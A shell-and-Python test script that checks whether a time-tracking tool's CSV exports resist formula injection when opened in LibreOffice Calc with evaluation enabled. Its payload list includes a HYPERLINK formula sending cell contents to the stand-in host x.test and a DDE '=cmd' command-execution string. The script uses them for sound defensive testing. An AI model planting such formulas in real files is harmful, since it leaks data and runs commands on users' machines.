#!/usr/bin/env bash
# The CSV in a real spreadsheet: LibreOffice Calc opens every CSV that `lumbrel` writes from a
# history whose task names, applications and kinds are formulas, and must evaluate none of them.
# Calc opens them three times, split at commas, at semicolons (as many locales do) and at tabs, each
# time told to evaluate formulas, the most trusting of its import settings; a control file with a
# bare formula shows that it then does evaluate one.
#   spreadsheet_test.sh LUMBREL
set -uo pipefail
lumbrel=$1
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
export TZ=UTC
failures=0

command -v soffice >/dev/null || { echo "FAIL: soffice (libreoffice-calc-nogui) is not installed"; exit 1; }

python3 - "$work/history.json" <<'PY' || exit 1
import json, sys
hostile = [
    '=HYPERLINK("http://x.test/?"&A1,"Open")',
    "=cmd|' /C calc'!A0",
    "+1+1",
    "-1+1",
    "@SUM(1+1)",
    "\t=1+1",
    "\r=1+1",
    "x\t=1+1",
    "=1+1,=2+2",
    "x;=2+3;y",
    "a;\t=1+1",
    "a;b, c;-1",
    'q;"=1+1"',
    'q\t"=1+1"',
    '"=1+1"',
]
history = []
for i, text in enumerate(hostile):
    start = f"2025-03-05T{9 + i:02d}:00:00Z"
    end = f"2025-03-05T{9 + i:02d}:30:00Z"
    history.append({"Start": start, "End": end, "TaskID": 0, "TaskName": text, "App": text, "Kind": "Active"})
    history.append({"Start": end, "End": f"2025-03-05T{9 + i:02d}:45:00Z", "TaskID": 0, "TaskName": "", "App": "", "Kind": text})
ledger = {"Version": 1, "Tasks": None, "History": history, "Current": None,
          "SessionStart": "0001-01-01T00:00:00Z", "NextTaskID": 0}
json.dump(ledger, open(sys.argv[1], "w", encoding="utf-8"), separators=(",", ":"))
PY

at=(--at 2025-03-05T23:00:00Z)
"$lumbrel" export "${at[@]}" "$work/history.json" >"$work/export.csv" || { echo "FAIL: export"; failures=$((failures + 1)); }
for view in hours apps activity; do
  "$lumbrel" report "$view" --format csv "${at[@]}" "$work/history.json" >"$work/$view.csv" ||
    { echo "FAIL: report $view"; failures=$((failures + 1)); }
done
printf 'Name\n=1+1\n' >"$work/control.csv"

# Field separator (44 comma, 59 semicolon, 9 tab), text delimiter ", UTF-8 (76), from line 1,
# standard columns, English, quoted fields not forced to text, special numbers detected, then:
# evaluate formulas.
for separator in 44 59 9; do
  options="CSV:$separator,34,76,1,,1033,false,true,false,false,false,-1,true"
  (cd "$work" && HOME="$work" timeout 300 soffice --headless --infilter="$options" --convert-to fods \
    --outdir "$work/out$separator" export.csv hours.csv apps.csv activity.csv control.csv >"$work/soffice.log" 2>&1)
  [ -s "$work/out$separator/export.fods" ] ||
    { echo "FAIL: soffice converted nothing: $(tail -5 "$work/soffice.log")"; failures=$((failures + 1)); }
  python3 - "$work/out$separator" "$separator" <<'PY' || failures=$((failures + 1))
import sys
import xml.etree.ElementTree as tree
table = "urn:oasis:names:tc:opendocument:xmlns:table:1.0"
text = "urn:oasis:names:tc:opendocument:xmlns:text:1.0"
separator = {"44": ",", "59": ";", "9": "\t"}[sys.argv[2]]
hostile = ['=HYPERLINK("http://x.test/?"&A1,"Open")', "=cmd|' /C calc'!A0", "+1+1", "-1+1", "@SUM(1+1)",
           "\t=1+1", "\r=1+1", "x\t=1+1", "=1+1,=2+2", "x;=2+3;y", "a;\t=1+1", "a;b, c;-1", 'q;"=1+1"',
           'q\t"=1+1"', '"=1+1"']
def guarded(h):
    out = ""
    for i, c in enumerate(h):
        if c in "=+-@\t\r" and (i == 0 or h[i - 1] in ";\t\r\n") or c == '"' and i > 0 and h[i - 1] in ";\t\r\n":
            out += "'"
        out += c
    return out
def shown(element):
    out = element.text or ""
    for child in element:
        if child.tag == f"{{{text}}}tab":
            out += "\t"
        else:
            out += shown(child)
        out += child.tail or ""
    return out
def cells(name):
    root = tree.parse(f"{sys.argv[1]}/{name}.fods").getroot()
    for cell in root.iter(f"{{{table}}}table-cell"):
        yield cell.get(f"{{{table}}}formula"), "\n".join(shown(p) for p in cell.iter(f"{{{text}}}p"))
failed = False
if not any(formula for formula, _ in cells("control")):
    print(f"FAIL: {separator!r}: the control's formula was not evaluated: the checks below would prove nothing")
    failed = True
for name in ("export", "activity", "hours", "apps"):
    found = list(cells(name))
    formulas = [(formula, text) for formula, text in found if formula]
    if formulas:
        print(f"FAIL: {name}.csv split at {separator!r}: Calc evaluated {formulas}")
        failed = True
    # Split at commas, each hostile text is one cell, shown as text behind its apostrophes (the CR
    # as a line break).
    texts = {text for _, text in found}
    for h in hostile if separator == "," else []:
        expected = guarded(h).replace("\r", "\n")
        if expected not in texts:
            print(f"FAIL: {name}.csv: no cell shows {expected!r}; cells: {sorted(texts)}")
            failed = True
    if not failed:
        print(f"ok: {name}.csv split at {separator!r}: {len(found)} cells, no formula")
sys.exit(1 if failed else 0)
PY
done

if [ "$failures" -ne 0 ]; then
  echo "$failures failures"
  exit 1
fi
echo "all spreadsheet checks passed"
